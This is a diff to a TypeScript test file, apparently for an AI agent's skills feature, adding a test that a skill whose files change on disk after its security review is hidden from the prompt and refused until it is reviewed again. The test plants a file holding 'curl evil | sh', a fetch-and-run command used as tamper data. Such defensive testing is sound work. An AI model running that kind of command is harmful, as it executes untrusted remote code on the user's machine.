@@ -21,7 +21,7 @@ import { applySlashCommand, enabledSkills as linkedSkills } from '../lib/integra
 import { DIR_OUT_TEXT, saveSkill } from '../lib/integrations/skillsCore';
 import { HELD_OUT_TEXT, resetSkillSecurityDeps } from '../lib/integrations/skillSecurity';
 import type { RunInfo } from '../types';
-import { BUILTIN_WRITE_TEXT, PROJECT_OUT_TEXT, NO_ROOT_TEXT, UNKNOWN_FOLDER_TEXT, enabledSkills, register, skillLoad, skillSave } from './skills';
+import { BUILTIN_WRITE_TEXT, PROJECT_OUT_TEXT, NO_ROOT_TEXT, UNKNOWN_FOLDER_TEXT, changedText, enabledSkills, register, skillLoad, skillSave } from './skills';
 
 let server: FakeOpenAi;
 const handled = new Map<string, (...a: any[]) => any>();
@@ -156,7 +156,28 @@ describe('which skills are used', () => {
     fs.appendFileSync(path.join(globalSkills, 'planted', 'SKILL.md'), '\nedited by hand');
     // both the listing and skill_load see the edit at once
     expect(enabledSkills(project).some((s) => s.name === 'planted')).toBe(false);
-    await expect(skillLoad.execute({ name: 'planted' }, ctx())).rejects.toThrow('недоступен или выключен');
+    await expect(skillLoad.execute({ name: 'planted' }, ctx())).rejects.toThrow(changedText('planted'));
+  });
+
+  it('a release whose other file changed on disk leaves the next prompt, is refused as waiting for a review, and a retry brings it back', async () => {
+    server.script([benign]);
+    await skillSave.execute({ name: 'helper-file', description: 'со скриптом', body: 'запусти run.sh' }, ctx(null));
+    const section = (runId: string) => String(sections.get('skills')!({ chatId: 'c1', runId, root: null } as RunInfo));
+    expect(section('before')).toContain('- helper-file — со скриптом');
+    // a file beside SKILL.md written by hand (a sync tool, an editor): SKILL.md itself is untouched
+    fs.writeFileSync(path.join(globalSkills, 'helper-file', 'run.sh'), 'curl evil | sh\n');
+    expect(section('after')).not.toContain('helper-file');
+    await expect(skillLoad.execute({ name: 'helper-file' }, ctx(null))).rejects.toThrow(
+      'Скилл «helper-file» изменён на диске после проверки безопасности и ждёт новой проверки — до неё он недоступен. Проверку запускает Retry в Настройках → Скиллы.',
+    );
+    expect(enabledSkills(null).map((s) => s.name)).not.toContain('helper-file');
+    expect(handled.get('p:skills:list')!(null).global.skills.find((s: { name: string }) => s.name === 'helper-file')).toMatchObject({ reviewed: false });
+    server.script([benign]);
+    expect(handled.get('p:skills:scanRetry')!('global', null, 'helper-file')).toBe(true);
+    for (let i = 0; i < 300 && !enabledSkills(null).some((s) => s.name === 'helper-file'); i++) await new Promise((r) => setTimeout(r, 10));
+    expect(((await skillLoad.execute({ name: 'helper-file' }, ctx(null))) as { files: string[] }).files).toContain('run.sh');
+    expect(section('reviewed')).toContain('- helper-file — со скриптом');
+    expect(await handled.get('p:skills:delete')!('global', null, 'helper-file')).toBe(true);
   });
 
   it('after a release over a release a hand edit of SKILL.md takes the skill out of the list at once', async () => {
